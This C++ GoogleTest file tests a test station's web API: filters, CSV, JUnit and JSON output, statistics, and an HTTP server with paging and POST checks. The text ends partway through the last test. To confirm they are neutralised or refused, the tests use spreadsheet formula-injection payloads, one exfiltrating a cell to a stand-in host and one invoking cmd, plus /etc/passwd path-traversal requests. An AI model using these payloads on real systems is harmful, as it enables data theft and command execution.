// The web API's filters and documents, and the server over a store of
// records in memory: answers and their errors, downloads, the POST rules and
// the live stream, through a real HTTP client on a real socket.
#include <gtest/gtest.h>

#include "httpClient.h"

#include <atomic>
#include <mutex>
#include <string_view>
#include <thread>

#include "liveHub.h"
#include "ocp.h"
#include "statsReference.h"
#include "webApi.h"
#include "webServer.h"

using web::json;

namespace {

// ---- filters ----------------------------------------------------------------

struct FilterCase {
  // A multimap, because a query can name the same parameter twice, and that has to be seen to be
  // refused (the "once" case).
  std::multimap<std::string, std::string> params;
  bool ok;
  const char *errorPart;  // a part of the error message, when not ok
};

TEST(WebFilter, ParsesEveryFilterAndRefusesBadOnes) {
  // The limits are tried on both sides where they matter: a limit of 1000 passes and 0 and 1001 do
  // not, an offset of 10000 passes and 10001 does not, and model 256 is out of range. Equal
  // `since` and `until` are refused: with `since` included and `until` excluded, no run could
  // match.
  const FilterCase cases[] = {
      {{}, true, ""},
      {{{"model", "13"}, {"verdict", "failed"}, {"station", "line-2"}, {"serial_number", "QM-1"}}, true, ""},
      {{{"line", "L2"}}, true, ""},
      {{{"line", "*"}}, true, ""},
      {{{"line", ""}}, false, "line"},
      {{{"since", "2026-12-18"}, {"until", "2026-12-18T19:30:05.123Z"}}, true, ""},
      {{{"limit", "1000"}, {"offset", "0"}}, true, ""},
      {{{"after", "2026-12-18T10:00:00.000Z,42"}}, true, ""},
      {{{"model", "x"}}, false, "model"},
      {{{"model", "-1"}}, false, "model"},
      {{{"model", "256"}}, false, "model"},
      {{{"model", "99999999999999999999999"}}, false, "model"},
      {{{"verdict", "passed"}}, false, "verdict"},
      {{{"station", ""}}, false, "station"},
      {{{"serial_number", std::string("a\x1b[31m", 6)}}, false, "serial_number"},
      {{{"serial_number", std::string(201, 'a')}}, false, "serial_number"},
      {{{"since", "2026-13-01"}}, false, "since"},
      {{{"since", "2026-02-30"}}, false, "since"},
      {{{"since", "2026-12-18T25:00"}}, false, "since"},
      {{{"since", "yesterday"}}, false, "since"},
      {{{"since", "2026-12-18T10:00"}, {"until", "2026-12-18T10:00"}}, false, "until"},
      {{{"limit", "0"}}, false, "limit"},
      {{{"limit", "1001"}}, false, "limit"},
      {{{"offset", "-5"}}, false, "offset"},
      {{{"offset", "10000"}}, true, ""},
      {{{"offset", "10001"}}, false, "offset"},
      {{{"after", "42"}}, false, "after"},
      {{{"model", "1"}, {"model", "2"}}, false, "once"},
      {{{"colour", "red"}}, false, "colour"},
  };
  for (const FilterCase &c : cases) {
    web::RunFilter filter;
    std::string error;
    bool ok = web::parseRunFilter(c.params, filter, error);
    std::string shown = json(c.params).dump();
    EXPECT_EQ(ok, c.ok) << shown << ": " << error;
    if (!c.ok) {
      // The message must name the offending parameter, so that a refusal for some other reason
      // does not pass for the expected one.
      EXPECT_NE(error.find(c.errorPart), std::string::npos) << shown << ": " << error;
    }
  }
}

TEST(WebFilter, TimesAreNormalisedToTheRecordsForm) {
  // The output has one fixed width, with milliseconds and a Z, so comparing two such texts as
  // strings compares their times. The filters in matches() below depend on that.
  const std::pair<const char *, const char *> cases[] = {
      {"2026-12-18", "2026-12-18T00:00:00.000Z"},
      {"2026-12-18T19:30", "2026-12-18T19:30:00.000Z"},
      {"2026-12-18T19:30:05Z", "2026-12-18T19:30:05.000Z"},
      {"2024-02-29 07:08:09.010", "2024-02-29T07:08:09.010Z"},
  };
  for (const auto &c : cases) {
    std::string out;
    EXPECT_TRUE(web::normaliseTime(c.first, out)) << c.first;
    EXPECT_EQ(out, c.second);
  }
  std::string out;
  // 2023 has no 29 February, while the 2024 date above passes. A time with an offset from UTC is
  // refused rather than converted.
  EXPECT_FALSE(web::normaliseTime("2023-02-29", out));
  EXPECT_FALSE(web::normaliseTime("2026-12-18T19:30:05+01:00", out));
}

// ---- records --------------------------------------------------------------

json record(int64_t id, const std::string &station, const std::string &started, int model,
            const std::string &serial, const std::string &verdict) {
  // Each record has two steps: steps[0] is Boot and always ok, and steps[1] is GPIO, which fails
  // when the verdict is "failed". Tests that change a step or expect a failed one count on this
  // order.
  json steps = json::array();
  steps.push_back({{"name", "Boot"},
                   {"result", "ok"},
                   {"started", started},
                   {"ended", started},
                   {"lines", {{{"color", "normal"}, {"text", "Booting"}}}}});
  json gpio = {{"name", "GPIO"},
               {"result", verdict == "failed" ? "failed" : "ok"},
               {"started", started},
               {"ended", started},
               {"lines", {{{"color", verdict == "failed" ? "red" : "green"}, {"text", "GPIO test"}}}}};
  steps.push_back(gpio);
  // Only a failed run has a diagnosis; otherwise the list is there but empty.
  json diagnosis = json::array();
  if (verdict == "failed") {
    diagnosis.push_back({{"kind", "stuck-low"},
                         {"rows", {{{"tester_pin", "PA4"}, {"dut_pin", 7}, {"dut_number", 104}}}},
                         {"cause", "open wire"}});
  }
  // An empty serial number is stored as null, as for a unit without one. The end equals the start,
  // so durations are zero unless a test moves a time itself.
  return {{"id", id},
          {"station", station},
          {"started", started},
          {"ended", started},
          {"model", {{"number", model}, {"name", model == 13 ? "Quenmark-8MP-WLAN" : "Quenmark-8MP"}}},
          {"expected_model", nullptr},
          {"serial_number", serial.empty() ? json() : json(serial)},
          {"verdict", verdict},
          {"steps", steps},
          {"diagnosis", diagnosis},
          {"unexplained_bytes", 0}};
}

TEST(WebDocuments, SummaryNamesTheFailedStepsAndDropsTheLines) {
  // The step that failed survives by name alone, while the diagnosis is carried over, which is
  // what a list of runs needs without the terminal's text.
  json summary = web::runSummary(record(3, "s1", "2026-12-18T10:00:00.000Z", 12, "SN1", "failed"));
  EXPECT_EQ(summary["failed_steps"], json::array({"GPIO"}));
  EXPECT_FALSE(summary.contains("steps"));
  EXPECT_EQ(summary["diagnosis"][0]["kind"], "stuck-low");
}

TEST(WebDocuments, JunitEscapesWhatTheTerminalCarries) {
  json run = record(9, "s<1>", "2026-12-18T10:00:00.000Z", 12, "SN&1", "failed");
  // Markup, an escape byte and two bytes that are no UTF-8, all in one line. XML 1.0 cannot hold
  // the escape byte even as a reference, so it is replaced by U+FFFD, and each bad byte gets a
  // U+FFFD of its own.
  run["steps"][1]["lines"][0]["text"] = std::string("<b>\"x\" & \x1b[31m \xff\xfe end", 22);
  // Ends 1.25 s after the record's start, which is where the time="1.250" expected below comes
  // from.
  run["steps"][1]["ended"] = "2026-12-18T10:00:01.250Z";
  std::string xml = web::runJunit(run);
  EXPECT_NE(xml.find("tests=\"2\" failures=\"1\""), std::string::npos) << xml;
  EXPECT_NE(xml.find("hostname=\"s&lt;1&gt;\""), std::string::npos) << xml;
  EXPECT_NE(xml.find("&lt;b&gt;&quot;x&quot; &amp; \xef\xbf\xbd[31m \xef\xbf\xbd\xef\xbf\xbd end"),
            std::string::npos)
      << xml;
  EXPECT_NE(xml.find("name=\"GPIO\" time=\"1.250\"><failure"), std::string::npos) << xml;
  EXPECT_EQ(xml.find('\x1b'), std::string::npos);
  EXPECT_EQ(xml.find('\xff'), std::string::npos);
}

TEST(WebDocuments, CsvQuotesFieldsThatNeedIt) {
  json run = web::runSummary(record(4, "line \"A\", bay 2", "2026-12-18T10:00:00.000Z", 13, "", "failed"));
  // A field with a quote or a comma is put in quotes and its own quotes are doubled. The missing
  // serial number leaves an empty field, so the columns after it keep their places.
  EXPECT_EQ(web::csvRow(run),
            "4,\"line \"\"A\"\", bay 2\",2026-12-18T10:00:00.000Z,2026-12-18T10:00:00.000Z,13,"
            "Quenmark-8MP-WLAN,,,failed,GPIO\r\n");
}

// A cell that a spreadsheet takes for a formula is written as text; a
// number stays a number.
TEST(WebDocuments, CsvCellsThatLookLikeFormulasAreText) {
  // The apostrophe goes in front first and the quoting comes after, so it ends up inside the
  // quotes ("\rcmd"). A lone "-" is no number and is marked, while -5 and +1.25 are numbers and
  // stay as they are. An equals sign matters only at the start, so QM-1=2 is unchanged.
  const std::pair<const char *, const char *> cases[] = {
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"go\")",
       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"go\"\")\""},
      {"+1+2", "'+1+2"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
      {"\tcmd", "'\tcmd"},
      {"\rcmd", "\"'\rcmd\""},
      {"-", "'-"},
      {"-5", "-5"},
      {"+1.25", "+1.25"},
      {"QM-1=2", "QM-1=2"},
  };
  const std::string before = "4,st,2026-12-18T10:00:00.000Z,2026-12-18T10:00:00.000Z,12,Quenmark-8MP,,";
  for (const auto &c : cases) {
    json run = web::runSummary(record(4, "st", "2026-12-18T10:00:00.000Z", 12, c.first, "ok"));
    EXPECT_EQ(web::csvRow(run), before + c.second + ",ok,\r\n") << c.first;
  }
  // A step's name reaches the sheet as well, so the last column follows the same rule as the
  // serial number.
  json failed = record(5, "st", "2026-12-18T10:00:00.000Z", 12, "SN5", "failed");
  failed["steps"][1]["name"] = "=cmd|' /C calc'!A0";
  EXPECT_NE(web::csvRow(web::runSummary(failed)).find(",failed,'=cmd|' /C calc'!A0\r\n"), std::string::npos)
      << web::csvRow(web::runSummary(failed));
}

// ---- the statistics' text ----------------------------------------------------

TEST(WebStats, ParetoGetsItsCumulativeShare) {
  web::Stats stats;
  // Three failures and one: the running sums 3 and 4 over the total of 4 give 0.75 and 1.0.
  stats.runs.steps = {{"GPIO", "", 3}, {"USB", "", 1}};
  json doc = json::parse(web::statsJson(stats, json::array()));
  EXPECT_DOUBLE_EQ(doc["pareto"]["steps"][0]["cumulative"].get<double>(), 0.75);
  EXPECT_DOUBLE_EQ(doc["pareto"]["steps"][1]["cumulative"].get<double>(), 1.0);
  EXPECT_EQ(doc["pareto"]["wires"], json::array());
}

// Nothing counted: empty lists and a total of zeros, every share 0.0.
TEST(WebStats, NoRowsAreEmptyListsAndZeros) {
  const std::string want =
      R"({"attention":[],"pareto":{"steps":[],"wires":[]},"unit_yield":{"days":[],)"
      R"("first_attempts":{"steps":[],"wires":[]},"models":[],"total":{"final_pass":0,"final_yield":0.0,)"
      R"("first_pass":0,"first_pass_yield":0.0,"retests":0,"retests_per_unit":0.0,"units":0}},"yield":[]})";
  // Both ways are held to the same literal, so an error they had in common would still show.
  EXPECT_EQ(web::statsJson(web::Stats(), json::array()), want);
  EXPECT_EQ(referenceStats(web::Stats(), json::array()), want);
}

// Every share n/units that a day can hold for units up to 120 (0, 1, 1/3,
// retests per unit above 1 ...), and the far ones: json's shortest digits,
// with an exponent below 1e-4.
TEST(WebStats, SharesArePrintedAsJsonPrintsThem) {
  web::Stats s;
  // Adds a unit row and a run row for one pair. n % (units + 1) keeps the first passes within 0 to
  // units, the minimum does so for the final passes, and the retests take n as it is. Units
  // divisible by 5 get model -1, so null models are mixed in.
  auto add = [&](int64_t units, int64_t n) {
    int model = units % 5 == 0 ? -1 : 12;
    int64_t day = 20805 + units % 400;
    s.units.days.push_back({day, model, "Quenmark-8MP", units, n % (units + 1), std::min(n, units), n});
    s.runs.yield.push_back({day, model, "Quenmark-8MP", n + units, n, units, n % (units + 1)});
  };
  for (int64_t units = 0; units <= 120; units++) {
    // Going to three times the units covers retests per unit from 0 to 3. With 0 units there is a
    // single row, with n = 0, which takes the path without a division.
    for (int64_t n = 0; n <= 3 * units; n++) {
      add(units, n);
    }
  }
  // Pairs whose quotients are very small, very large or just off 1: 1 over 100000 must print as
  // 1e-05, and 21000001 over 7000000 lies barely above 3.
  const int64_t far[][2] = {{100000, 1},           {3000000, 1},      {7000000, 6999999},
                            {7000000, 21000001},   {999999999999, 1}, {3, 1000000000},
                            {1, 1000000000000000}, {49, 1},           {7, 0}};
  for (const auto &[units, n] : far) {
    add(units, n);
    // Here n goes in unbounded for all three counts, so the pass shares too take values far above
    // 1.
    s.units.models.push_back({0, 13, "Quenmark-8MP-WLAN", units, n, n, n});
  }
  s.units.total = {0, -1, "", 3, 1, 2, 7};
  std::string got = web::statsJson(s, json::array());
  EXPECT_TRUE(sameText(got, referenceStats(s, json::array())));
  // Literals besides the comparison, so the test does not rest on the reference alone. The last
  // one is the total's 7 retests over 3 units.
  EXPECT_NE(got.find(R"("retests_per_unit":1e-05,)"), std::string::npos);
  EXPECT_NE(got.find(R"("first_pass_yield":0.3333333333333333,)"), std::string::npos);
  EXPECT_NE(got.find(R"("retests_per_unit":2.3333333333333335,)"), std::string::npos);
}

// The days as gmtime's dates from 1970 to 2134 and at the calendar's
// corners (leap days, 9999-12-31, before 1970, after 9999).
TEST(WebStats, DaysAreGmtimesDates) {
  web::Stats s;
  for (int64_t day = 0; day <= 60000; day++) {
    s.runs.yield.push_back({day, 12, "Quenmark-8MP", 1, 1, 1, 1});
  }
  // -1 is 1969-12-31, and -719468 is 1 March of year 0. 2932896 is 9999-12-31, so the day after it
  // needs a year of five digits, and 2932957 is 1 March 10000, just after that year's leap day.
  for (int64_t day : {-1, -719468, -800000, 2932895, 2932896, 2932897, 2932957, 3000000}) {
    s.units.days.push_back({day, 12, "Quenmark-8MP", 1, 1, 1, 0});
  }
  std::string got = web::statsJson(s, json::array());
  EXPECT_TRUE(sameText(got, referenceStats(s, json::array())));
  for (const char *day : {"1970-01-01", "2000-02-29", "2024-02-29", "2100-03-01", "2134-04-10", "9999-12-31"}) {
    EXPECT_NE(got.find(std::string("\"day\":\"") + day + "\""), std::string::npos) << day;
  }
}

// Names as json escapes them: quotes, backslashes, control bytes, UTF-8,
// bytes that are no UTF-8 (replaced), none; a model without a name and no
// model (null); a Pareto without failures; the attention as given.
TEST(WebStats, TextsAreEscapedAsJsonEscapesThem) {
  // The name with a NUL inside is given its length of 5, since a plain literal would end at the
  // NUL.
  const std::string names[] = {
      "",       "Quenmark \"8\"", "back\\slash", "tab\tnew\nline", std::string("nul\0x", 5), "\x01\x1f", "del\x7f",
      "Æble ☃", "bad \xff\xfe",   "cut \xc3",    "</script>"};
  web::Stats s;
  // Counts up from 0, so the empty name meets model 0, which must stay an object. The models' rows
  // use one less, so their first is -1 and must be null.
  int model = 0;
  for (const std::string &name : names) {
    s.runs.yield.push_back({20805, model, name, 2, 1, 3, 1});
    s.units.days.push_back({20805, model, name, 3, 1, 2, 4});
    s.units.models.push_back({0, model - 1, name, 3, 1, 2, 4});
    s.runs.steps.push_back({name, "", 9 - model});
    s.runs.wires.push_back({"short", name, 2});
    // All of these count 0 failures, so this Pareto has a total of 0 and each of its cumulative
    // shares must be 0.0.
    s.units.steps.push_back({name, "", 0});
    s.units.wires.push_back({name, "PB2,PC1", 1});
    model++;
  }
  json attention = json::array({{{"kind", "database"}, {"message", "down \"now\""}, {"since", "2026-12-18"}}});
  std::string got = web::statsJson(s, attention);
  EXPECT_TRUE(sameText(got, referenceStats(s, attention)));
  EXPECT_NE(got.find(R"("model":{"name":"","number":0})"), std::string::npos);
  EXPECT_NE(got.find(R"("model":null)"), std::string::npos);
  EXPECT_NE(got.find("bad \xef\xbf\xbd\xef\xbf\xbd"), std::string::npos);
}

// ---- the server -----------------------------------------------------------

std::string field(const json &object, const char *name) {
  // A missing member, a null or a value of another type all read as "", so a run without a serial
  // number can be compared without an exception.
  auto it = object.find(name);
  return it != object.end() && it->is_string() ? it->get<std::string>() : std::string();
}

// The filter's rule (the database's WHERE clause) over records in memory.
bool matches(const web::RunFilter &filter, const json &record) {
  const json model = record.value("model", json());
  // is_object() is asked first because value() throws on a null, and a run without a model may
  // have null here. Such a run matches no model filter.
  if (filter.model && !(model.is_object() && model.value("number", -1) == *filter.model)) {
    return false;
  }
  if (filter.verdict && field(record, "verdict") != *filter.verdict) {
    return false;
  }
  if (filter.station && field(record, "station") != *filter.station) {
    return false;
  }
  if (filter.serialNumber && field(record, "serial_number") != *filter.serialNumber) {
    return false;
  }
  std::string started = field(record, "started");
  // Plain string comparison is enough because both sides have the same fixed-width form. A run
  // that starts exactly at `since` is in, and one that starts exactly at `until` is out.
  if (filter.since && started < *filter.since) {
    return false;
  }
  return !(filter.until && started >= *filter.until);
}

// Records in memory, filtered as the database filters them.
class MemoryStore : public web::RunStore {
 public:
  std::vector<json> runs;  // any order
  // Set by a test to play a database that does not answer; listRuns and counters look at it.
  bool down = false;
  std::mutex mutex;

  web::StoreStatus listRuns(const web::RunFilter &filter, web::RunPage &page, std::string &error) override {
    std::lock_guard<std::mutex> lock(mutex);
    if (down) {
      error = "connection refused";
      return web::StoreStatus::unavailable;
    }
    std::vector<json> match;
    for (const json &run : runs) {
      if (matches(filter, run)) {
        match.push_back(run);
      }
    }
    // The sort key, the start and then the id, so runs with the same start still have one definite
    // order. The string_view points into the record and saves a copy of the text at each
    // comparison; it is valid because the records stay in `match` while they are sorted.
    auto place = [](const json &run) {
      return std::make_pair(std::string_view(run["started"].get_ref<const std::string &>()),
                            run["id"].get<int64_t>());
    };
    std::sort(match.begin(), match.end(), [&](const json &a, const json &b) { return place(a) > place(b); });
    // Counted before the cursor, the offset and the limit apply, so each page of one query reports
    // the same total.
    page.total = static_cast<int64_t>(match.size());
    std::vector<json> after;
    for (const json &run : match) {
      // Strictly below the cursor in the same order as the sort: the run the cursor names was the
      // last of the page before and must not come again. For the cursor
      // "2026-12-18T10:01:11.000Z,71" the first run left is 70.
      if (!filter.after || std::make_pair(run["started"].get<std::string>(), run["id"].get<int64_t>()) <
                               std::make_pair(filter.after->started, filter.after->id)) {
        after.push_back(run);
      }
    }
    // An offset past the end never enters the loop: the page is empty, its total still right, and
    // the status ok.
    for (size_t i = static_cast<size_t>(filter.offset);
         i < after.size() && page.runs.size() < static_cast<size_t>(filter.limit); i++) {
      page.runs.push_back(web::runSummary(after[i]));
    }
    return web::StoreStatus::ok;
  }

  web::StoreStatus getRun(int64_t id, json &out, std::string &) override {
    std::lock_guard<std::mutex> lock(mutex);
    for (const json &run : runs) {
      if (run["id"] == id) {
        out = run;
        return web::StoreStatus::ok;
      }
    }
    return web::StoreStatus::notFound;
  }

  web::StoreStatus stats(const web::RunFilter &, web::Stats &stats, std::string &) override {
    // The filter is not applied. One step holds all the failures, so its cumulative share has to
    // come out as 1.0.
    stats.runs.steps = {{"GPIO", "", 2}};
    return web::StoreStatus::ok;
  }

  // Fixed totals: /metrics' rendering of them is what is tested here (the
  // database's own counting is the station's end-to-end case).
  web::MetricsCounts counts;
  // The station that the last successful count was asked for, so that a test can see which name
  // the server passed on. It stays unchanged while the store is down.
  std::string countedStation;
  web::StoreStatus counters(const std::string &station, const std::string &, web::MetricsCounts &out,
                            std::string &error) override {
    std::lock_guard<std::mutex> lock(mutex);
    if (down) {
      error = "connection refused";
      return web::StoreStatus::unavailable;
    }
    countedStation = station;
    out = counts;
    return web::StoreStatus::ok;
  }
};

struct ServerFixture : ::testing::Test {
  MemoryStore store;
  web::LiveHub hub;
  // What the work order callback accepted, one entry per order; orderTypes grows with it, so the
  // same index belongs to the same order.
  std::vector<std::pair<int, std::optional<std::string>>> orders;
  std::vector<std::optional<station::RunType>> orderTypes;
  // Declared last and so destroyed first: the server uses the store, the hub and the two lists
  // through its callback, and they must outlive it. The null deleter is never called, because a
  // unique_ptr does not delete a null pointer; webStart's result brings the real one.
  std::unique_ptr<web::WebServer, void (*)(web::WebServer *)> server{nullptr, nullptr};

  void start(web::WebOptions options = {}) {
    // Port 0 lets the system pick a free port, so tests can run side by side; client() asks the
    // server which one it got. This and the settings below replace whatever the test put in its
    // options.
    options.port = 0;
    options.liveKeepAliveSeconds = 1;
    options.pageDir = STATION_WEB_PAGE_DIR;
    options.chartJs = web::defaultChartJs;
    std::string error;
    json models = json::array({{{"number", 12}, {"name", "Quenmark-8MP"}, {"wiring", json::array()}}});
    server = web::webStart(
        options, store, hub,
        [this](int model, const std::optional<std::string> &serial, const std::optional<station::RunType> &type,
               std::string &why) {
          // Models 12 and 13 are the only ones accepted. The text in `why` is what the client
          // later reads in the error answer, as "unknown model 40" shows.
          if (model != 12 && model != 13) {
            why = "unknown model " + std::to_string(model);
            return false;
          }
          orders.push_back({model, serial});
          orderTypes.push_back(type);
          return true;
        },
        models, error);
    // A failed ASSERT leaves only this function, not the test that called it.
    ASSERT_TRUE(server) << error;
  }

  testhttp::Client client() {
    testhttp::Client c("127.0.0.1", web::webPort(*server));
    // An answer that never comes fails the test after five seconds instead of holding it up for
    // good.
    c.set_read_timeout(5, 0);
    return c;
  }

  void fill(int count) {
    // The id settles everything: one second per run after 10:00:00 (71 starts at 10:01:11), odd
    // ids at st-a and even at st-b, model 13 for multiples of 3, failed for multiples of 5. Newest
    // first is therefore highest id first, and the expected numbers in the tests below follow from
    // this.
    for (int i = 1; i <= count; i++) {
      char started[32];
      std::snprintf(started, sizeof started, "2026-12-18T10:%02d:%02d.000Z", i / 60, i % 60);
      store.runs.push_back(record(i, i % 2 ? "st-a" : "st-b", started, i % 3 ? 12 : 13, "SN" + std::to_string(i),
                                  i % 5 ? "ok" : "failed"));
    }
  }
};

// Every error is a JSON document with its status, and its message says
// what was wrong (`part`: a piece of it).
void expectJsonError(const std::optional<testhttp::Result> &res, int status, const char *part = "") {
  ASSERT_TRUE(res) << "no answer";
  EXPECT_EQ(res->status, status) << res->body;
  // With exceptions switched off, a body that is not JSON gives a discarded value, which the next
  // line reports together with the body.
  json body = json::parse(res->body, nullptr, false);
  ASSERT_TRUE(body.is_object()) << res->body;
  EXPECT_EQ(body["status"], status);
  ASSERT_TRUE(body["error"].is_string());
  // The default part, an empty string, is found in any message, so such a call checks the form and
  // the status only.
  EXPECT_NE(body["error"].get<std::string>().find(part), std::string::npos) << res->body;
  EXPECT_EQ(res->get_header_value("Content-Type"), "application/json");
}

TEST_F(ServerFixture, ErrorsAreJsonWithTheirStatus) {
  start();
  fill(3);
  auto c = client();
  struct Case {
    const char *path;
    int status;
    const char *part;
  };
  // An id too long for 64 bits is a malformed request (400), not a run that is missing (404).
  // Statistics refuse a limit, and the CSV an offset, instead of quietly ignoring them. A second
  // '=' in a parameter is an error too, not a part of the value.
  const Case cases[] = {
      {"/api/runs?model=abc", 400, "model"},
      {"/api/runs?verdict=passed", 400, "verdict"},
      {"/api/runs?since=2026-99-01", 400, "since"},
      {"/api/runs?limit=100000", 400, "limit"},
      {"/api/runs?bogus=1", 400, "bogus"},
      {"/api/runs?model=13=5", 400, "more than one '='"},
      {"/api/runs?serial_number=a=b", 400, "more than one '='"},
      {"/api/runs?model=%zz", 400, "escape"},
      {"/api/stats?limit=5", 400, "paging"},
      {"/api/stats?until=x", 400, "until"},
      {"/api/stats?run_type=golden", 400, "run_type"},
      {"/api/runs?run_type=scrap", 400, "production, engineering, golden or rework"},
      {"/api/units/", 400, "serial number"},
      {"/api/units/SN1?x=1", 400, "no parameters"},
      {"/api/units/a%01b", 400, "serial number"},
      {"/api/units/SN1", 404, "no units"},
      {"/api/runs.csv?offset=3", 400, "CSV"},
      {"/api/runs/abc", 400, "run id"},
      {"/api/runs/-1", 400, "run id"},
      {"/api/runs/99999999999999999999", 400, "run id"},
      {"/api/runs/77", 404, "no such run"},
      {"/api/nothing", 404, "no such"},
      {"/etc/passwd", 404, "no such"},
      {"/../../etc/passwd", 404, ""},
  };
  for (const Case &k : cases) {
    SCOPED_TRACE(k.path);
    expectJsonError(c.Get(k.path), k.status, k.part);
  }
  // The store's own message has to reach the client inside the 503.
  store.down = true;
  expectJsonError(c.Get("/api/runs"), 503, "connection refused");
}

TEST_F(ServerFixture, RunsArePagedAndFiltered) {
  start();
  fill(120);
  auto c = client();
  auto res = c.Get("/api/runs?limit=50");
  ASSERT_TRUE(res);
  ASSERT_EQ(res->status, 200) << res->body;
  json page = json::parse(res->body);
  EXPECT_EQ(page["total"], 120);
  ASSERT_EQ(page["runs"].size(), 50u);
  EXPECT_EQ(page["runs"][0]["id"], 120);
  // The page holds ids 120 down to 71, and the cursor names its last run: id 71 started 71 seconds
  // after 10:00:00.
  EXPECT_EQ(page["next"], "2026-12-18T10:01:11.000Z,71");
  EXPECT_FALSE(page["runs"][0].contains("steps"));

  // A new run while paging moves offsets but not cursors.
  store.runs.push_back(record(121, "st-a", "2026-12-18T11:00:00.000Z", 12, "SN121", "ok"));
  // With run 121 now in front, offset=50 would have begun at 71 again and repeated it. The cursor
  // carries on at 70.
  json next = json::parse(c.Get(("/api/runs?limit=50&after=" + page["next"].get<std::string>()).c_str())->body);
  EXPECT_EQ(next["runs"][0]["id"], 70);

  json failed = json::parse(c.Get("/api/runs?verdict=failed&station=st-b&model=13")->body);
  for (const json &run : failed["runs"]) {
    EXPECT_EQ(run["verdict"], "failed");
    EXPECT_EQ(run["station"], "st-b");
    EXPECT_EQ(run["model"]["number"], 13);
  }
  // st-b means even ids, model 13 multiples of 3 and failed multiples of 5, which together leave
  // the multiples of 30.
  EXPECT_EQ(failed["total"], 4);  // ids 30, 60, 90, 120
}

TEST_F(ServerFixture, RunDownloads) {
  start();
  fill(250);
  auto c = client();
  // Run 5 is a failed one (a multiple of 5), which the JUnit check below needs for its <failure
  // element. Ids start at 1, so it is runs[4].
  auto res = c.Get("/api/runs/5?download=1");
  ASSERT_TRUE(res);
  EXPECT_EQ(json::parse(res->body), store.runs[4]);
  EXPECT_EQ(res->get_header_value("Content-Disposition"), "attachment; filename=\"run-5.json\"");
  res = c.Get("/api/runs/5/junit");
  ASSERT_TRUE(res);
  EXPECT_EQ(res->get_header_value("Content-Type"), "application/xml; charset=utf-8");
  EXPECT_NE(res->body.find("<failure"), std::string::npos);
  res = c.Get("/api/runs/5/ocp?download=1");
  ASSERT_TRUE(res);
  EXPECT_EQ(res->get_header_value("Content-Type"), "application/x-ndjson");
  EXPECT_EQ(res->get_header_value("Content-Disposition"), "attachment; filename=\"run-5.ocp.jsonl\"");
  EXPECT_EQ(res->body, station::runOcp(store.runs[4]));
  EXPECT_EQ(c.Get("/api/runs/999999/ocp")->status, 404);

  // The CSV streams every matching run once, newest first (here: by id),
  // across the store's pages: a page and a part of one, and a page that
  // ends where the runs do.
  const std::pair<const char *, int> downloads[] = {{"st-c", web::csvPageRuns + 50}, {"st-d", web::csvPageRuns}};
  for (const auto &[station, count] : downloads) {
    // Where this station's runs begin. The ids carry on from the list's size, so they stay unique
    // over both rounds, and with one start time for all, the id alone decides the order.
    size_t first = store.runs.size();
    for (int i = 0; i < count; i++) {
      store.runs.push_back(
          record((int64_t)store.runs.size() + 1, station, "2026-12-19T00:00:00.000Z", 12, "", "ok"));
    }
    std::string want = web::csvHeader();
    // Backwards from the last run to the first of this station, which is the order the download
    // must have. Runs from fill() belong to other stations and must not appear.
    for (size_t k = store.runs.size(); k > first; k--) {
      want += web::csvRow(web::runSummary(store.runs[k - 1]));
    }
    res = c.Get(std::string("/api/runs.csv?station=") + station);
    ASSERT_TRUE(res);
    EXPECT_EQ(res->status, 200);
    EXPECT_EQ(res->body.size(), want.size()) << station;
    // Compared as a bool, so that a failure does not print two whole downloads; the sizes above
    // give the first hint.
    EXPECT_TRUE(res->body == want) << station;
  }
}

TEST_F(ServerFixture, StatsCarryTheParetoShares) {
  start();
  auto res = client().Get("/api/stats?model=12&since=2026-12-01");
  ASSERT_TRUE(res);
  ASSERT_EQ(res->status, 200);
  json stats = json::parse(res->body);
  EXPECT_EQ(stats["pareto"]["steps"][0]["cumulative"], 1.0);
  EXPECT_TRUE(stats["yield"].is_array());
}

// The page's verdict filter and colours read the record's names; a filter
// that names none of them is refused with all of them.
TEST_F(ServerFixture, VerdictsAreTheRecordsOwn) {
  start();
  auto c = client();
  auto res = c.Get("/api/verdicts");
  ASSERT_TRUE(res);
  ASSERT_EQ(res->status, 200);
  // Arrays compare in order, so the sequence of the names is fixed here as well as the names.
  EXPECT_EQ(json::parse(res->body), json::array({"ok", "failed", "incomplete", "mismatch"}));
  expectJsonError(c.Get("/api/runs?verdict=unfinished"), 400, "ok, failed, incomplete or mismatch");
}

// The run types likewise, for the history's run type filter.
TEST_F(ServerFixture, RunTypesAreTheRecordsOwn) {
  start();
  auto c = client();
  auto res = c.Get("/api/run-types");
  ASSERT_TRUE(res);
  ASSERT_EQ(res->status, 200);
  EXPECT_EQ(json::parse(res->body), json::array({"production", "engineering", "golden", "rework"}));
}

TEST_F(ServerFixture, PageComesWithItsOwnScriptsOnly) {
  start();
  auto c = client();
  auto res = c.Get("/");
  ASSERT_TRUE(res);
  EXPECT_EQ(res->status, 200);
  EXPECT_NE(res->body.find("<script src=\"/app.js\""), std::string::npos);
  // The policy allows scripts from the page's own origin alone, so the page has to fetch its
  // scripts by path, and each of those files is requested below.
  EXPECT_NE(res->get_header_value("Content-Security-Policy").find("script-src 'self'"), std::string::npos);
  for (const char *path : {"/app.js", "/style.css", "/chart.js"}) {
    auto file = c.Get(path);
    ASSERT_TRUE(file) << path;
    EXPECT_EQ(file->status, 200) << path;
    // A status of 200 with an empty body would pass the check above; this one wants real content.
    EXPECT_GT(file->body.size(), 100u) << path;
  }
}

TEST_F(ServerFixture, ExpectOnLoopbackNeedsJsonFromThisOrigin) {
  start();
  auto c = client();
  auto res = c.Post("/api/expect", R"({"model": 13, "serial_number": "QM-77"})", "application/json");
  ASSERT_TRUE(res);
  EXPECT_EQ(res->status, 200) << res->body;
  ASSERT_EQ(orders.size(), 1u);
  EXPECT_EQ(orders[0].first, 13);
  EXPECT_EQ(orders[0].second, std::optional<std::string>("QM-77"));

  // Each refusal here has one cause: a wrong content type, broken JSON, a missing model, a wrong
  // type, an unknown member. The last one, model 40, is well formed and is turned down by the
  // callback.
  expectJsonError(c.Post("/api/expect", R"({"model": 13})", "text/plain"), 415, "application/json");
  expectJsonError(c.Post("/api/expect", "{model: 13", "application/json"), 400);
  expectJsonError(c.Post("/api/expect", R"({"serial_number": "x"})", "application/json"), 400);
  expectJsonError(c.Post("/api/expect", R"({"model": "13"})", "application/json"), 400);
  expectJsonError(c.Post("/api/expect", R"({"model": 13, "extra": 1})", "application/json"), 400);
